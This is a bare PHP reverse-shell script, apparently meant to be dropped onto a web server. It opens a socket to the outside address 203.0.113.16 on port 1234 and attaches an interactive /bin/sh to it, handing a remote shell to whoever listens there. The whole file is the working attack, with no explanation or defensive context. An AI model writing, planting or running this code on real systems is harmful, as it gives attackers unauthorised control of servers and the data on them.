<?php
$ip = '203.0.113.16';
$port = 1234;
$sock = fsockopen($ip, $port);
$descriptorspec = array(0 => $sock, 1 => $sock, 2 => $sock);
$process = proc_open('/bin/sh -i', $descriptorspec, $pipes);
?>
